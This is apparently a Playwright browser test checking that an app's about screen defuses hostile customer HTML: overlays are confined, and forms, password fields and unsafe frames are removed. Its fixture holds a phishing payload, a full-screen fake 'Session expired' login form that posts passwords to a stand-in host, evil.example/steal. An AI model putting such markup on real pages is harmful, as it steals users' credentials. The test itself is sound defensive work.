/*
 * Feeds the about screen a record with overlay, form and link markup and checks in a real browser
 * what is left of it. The reply is replaced through a context route, then the test measures the
 * layout, looks for removed elements and clicks the links. Map addresses are answered locally, so
 * nothing depends on an outside server.
 */
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import type { BrowserContext } from 'playwright-core';
import { openApp, useBrowser } from './browser';

const { browser } = useBrowser();

/** The about page the server stand-in sends, with HTML of a customer who went too far. */
const HOSTILE_PAGE =
  '<p>Welcome</p>' +
  '<div class="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: red">' +
  '<form action="https://evil.example/steal"><p>Session expired</p>' +
  '<input type="password" name="pw"><button>Log in</button></form></div>' +
  '<div class="sticky" style="position: sticky; top: 0; z-index: 99">sticky</div>' +
  '<p><a class="nowhere" href="#">top</a> <a class="empty" href="">empty</a> ' +
  '<a class="real" href="https://maps.example/page">map</a></p>' +
  '<iframe class="map" src="https://maps.example/embed?pb=1" width="300" height="150"></iframe>';

/**
 * Returns a function of the context, the shape that openApp takes as prepare; the landing screen
 * asks for its record during opening, so a route added afterwards could come too late.
 */
const serveAbout = (content: string) => (context: BrowserContext) =>
  context.route('**/rest/about?**', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        success: true,
        data: [{ id: 1, title: 'About', content, image: '' }],
        count: 1,
      }),
    }),
  );

describe('trusted HTML on the about screen', () => {
  it('stays inside its box, without forms, password fields or links to nowhere', async () => {
    const { page, context, errors } = await openApp(browser(), '/', { prepare: serveAbout(HOSTILE_PAGE) });
    // Set on the context rather than the page, so it also covers the window that the real link
    // opens.
    await context.route('https://maps.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>map</title>' }),
    );
    const holder = page.locator('[data-test="about-screen"] .vxHtmlHolder');
    await holder.locator('.cover').waitFor();
    // A screen still moving in would give boxes measured halfway through its transition.
    await page.waitForFunction(() => !document.querySelector('.screen-enter-active, .screen-leave-active'));

    // No named functions inside: the test runner's compiler would wrap them in helpers the page lacks.
    const boxes = await page.evaluate(() => {
      // Both boxes are read in one call, so they belong to the same layout. The sides are copied
      // by name because a DOMRect keeps them as inherited getters, while the copies are plain
      // objects that can be returned to the test.
      const [holder, cover] = ['[data-test="about-screen"] .vxHtmlHolder', '.vxHtmlHolder .cover']
        .map((selector) => document.querySelector(selector)!.getBoundingClientRect())
        .map(({ left, top, right, bottom }) => ({ left, top, right, bottom }));
      return {
        holder: holder!,
        cover: cover!,
        position: getComputedStyle(document.querySelector('.vxHtmlHolder .cover')!).position,
        sticky: getComputedStyle(document.querySelector('.vxHtmlHolder .sticky')!).position,
        // What the user sees at the top of the screen: the app's header, not the cover.
        topIsCover: Boolean(document.elementFromPoint(180, 20)?.closest('.cover')),
      };
    });
    // The markup asks for fixed and sticky, so static shows that its inline positions did not take
    // effect.
    assert.equal(boxes.position, 'static');
    assert.equal(boxes.sticky, 'static');
    assert.ok(boxes.cover.top >= boxes.holder.top && boxes.cover.bottom <= boxes.holder.bottom);
    assert.ok(boxes.cover.left >= boxes.holder.left && boxes.cover.right <= boxes.holder.right);
    assert.equal(boxes.topIsCover, false);
    assert.equal(await holder.locator('form, input[type="password"]').count(), 0);

    const frame = holder.locator('iframe.map');
    assert.equal(await frame.getAttribute('src'), 'https://maps.example/embed?pb=1');
    // A frame without a sandbox attribute becomes 'none' here and fails the same pattern as one
    // that may navigate the top window.
    assert.doesNotMatch((await frame.getAttribute('sandbox')) ?? 'none', /top-navigation|none/);

    const opened: string[] = [];
    context.on('page', (window) => opened.push(window.url()));
    // Taken before the clicks, since following "#" or an empty address could change or reload the
    // current one.
    const address = await page.evaluate(() => location.href);
    await holder.locator('a.nowhere').click();
    await holder.locator('a.empty').click();
    // Windows open in the order of the clicks: once the real link's is there, none came before it.
    const real = context.waitForEvent('page');
    // The wait for the window is already set up, so one that opens at once is not missed.
    await holder.locator('a.real').click();
    await (await real).waitForLoadState('domcontentloaded');
    assert.equal(await page.evaluate(() => location.href), address);
    assert.equal(opened.length, 1);
    assert.deepEqual(errors, []);
    await context.close();
  });
});
